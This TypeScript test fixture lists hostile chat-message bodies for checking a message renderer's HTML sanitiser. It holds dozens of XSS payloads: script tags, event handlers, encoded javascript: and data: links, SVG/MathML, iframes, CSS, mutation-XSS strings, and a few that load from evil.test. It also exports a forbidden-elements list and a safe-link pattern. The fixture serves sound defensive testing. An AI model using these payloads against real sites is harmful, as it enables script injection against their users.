// Message bodies a hostile sender might write. Shared by the renderer's unit test and the
// browser journey, so both judge the same inputs. Every payload that could run calls
// alert() or sets window.__hostile, which the journey traps.

/** Script elements and their disguises. */
const SCRIPTS = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=//evil.test/x.js></SCRIPT>',
  '<<script>script>alert(1)<</script>/script>',
  '<scr<script>ipt>alert(1)</script>',
  '<template><script>alert(1)</script></template>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '`<script>alert(1)</script>`',
  '<textarea><script>window.__hostile=1</script></textarea>',
  '<title><img src=x onerror=alert(1)></title>',
  '<xmp><img src=x onerror=alert(1)></xmp>',
];

/** Event-handler attributes on elements the renderer keeps and on ones it drops. */
const HANDLERS = [
  '<img src=x onerror=alert(1)>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<span onclick="alert(1)" class="mention">x</span>',
  '<p onmouseover="alert(1)">hover</p>',
  '<div onpointerenter=alert(1)>x</div>',
  '<b onfocus=alert(1) tabindex=0 autofocus>x</b>',
  '<x-custom onclick=alert(1)>x</x-custom>',
  '<input autofocus onfocus=alert(1)>',
  '<details open ontoggle=alert(1)>',
  '<body onload=alert(1)>',
  '<frameset onload=alert(1)>',
  '<video><source onerror="alert(1)"></video>',
  '<audio src=x onerror=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<a href="https://ok.test" onclick="alert(1)" target="_self">ok</a>',
  '<span data-mention="x" onclick=alert(1)>x</span>',
];

/** Links with script, data and other dangerous schemes, plain and encoded. */
const LINKS = [
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href=javascript:alert(1)>unquoted',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="&#x6A;avascript&colon;alert(1)">x</a>',
  '<a href="&#0000106&#0000097vascript:alert(1)">x</a>',
  '<a href="javas&#99;ript:alert(1)">x</a>',
  '<a href="java\tscript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href=" javascript:alert(1)">x</a>',
  '<a href="&#14;javascript:alert(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a data-mention="x" href="javascript:alert(1)">x</a>',
  '[x](javascript:alert(1))',
  '[x](JAVASCRIPT:alert(1))',
  '[x](&#106;avascript:alert(1))',
  '[x](javascript&#58;alert(1))',
  '[x](<javascript:alert(1)>)',
  '[x](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)',
  '[x](vbscript:msgbox(1))',
  '<javascript:alert(1)>',
  '[ref]: javascript:alert(1)\n\nsee [the reference][ref]',
  '![x](javascript:alert(1))',
  '![x](https://evil.test/pixel.png)',
  '[x](MENTION-" onmouseover="alert(1))',
  '[x](https://ok.test "t\\" onmouseover=\\"alert(1)")',
  '[click](https://ok.test" onclick="alert(1))',
  '<button formaction=javascript:alert(1)>x</button>',
  '<form action="javascript:alert(1)"><button>x</button></form>',
  '<isindex action=javascript:alert(1) type=image>',
];

/** SVG and MathML: foreign content with its own script and link rules. */
const FOREIGN = [
  '<svg onload=alert(1)><circle r=1 /></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="onmouseover" to="alert(1)"/></svg>',
  '<img src="data:image/svg+xml,<svg onload=alert(1)>">',
  '<math href="javascript:alert(1)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
];

/** Frames, objects and embeds. */
const FRAMES = [
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object><embed src="x.swf">',
  '<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="></object>',
  '<embed src="javascript:alert(1)">',
];

/** Style sheets, style attributes and document-level elements. */
const STYLES = [
  '<style>body{display:none}</style>',
  "<style>@import 'https://evil.test/x.css';</style>",
  '<span style="position:fixed;inset:0;background:url(javascript:alert(1))">x</span>',
  '<div style="background-image:url(x)">x</div>',
  '<div style="width:expression(alert(1))">x</div>',
  '<table background="javascript:alert(1)"><tr><td>x</td></tr></table>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel=stylesheet href=//evil.test/x.css>',
];

/** Markup that changes meaning when parsed a second time (mutation XSS). */
const MUTATIONS = [
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert(1) src>">',
  '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">',
  '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=alert(1)>"></style></h1>',
  '<select><template><style><img src=x onerror=alert(1)></template></select>',
  '<a href="https://ok.test">x</a><!--<img src=x onerror=alert(1)>-->',
  '<!--><img src=x onerror=alert(1)>-->',
  '<p title="</p><img src=x onerror=alert(1)>">x</p>',
];

export const HOSTILE_BODIES: readonly string[] = [...SCRIPTS, ...HANDLERS, ...LINKS, ...FOREIGN, ...FRAMES, ...STYLES, ...MUTATIONS];

/** Elements that must never reach the screen from a message. */
export const FORBIDDEN_ELEMENTS =
  'script, style, iframe, frame, frameset, object, embed, svg, math, form, input, button, textarea, img, video, audio, source, meta, base, link, template, noscript, body, details, isindex';

/** Link targets a rendered message may carry. */
export const SAFE_HREF = /^(?:https?:|mailto:|tel:)/i;
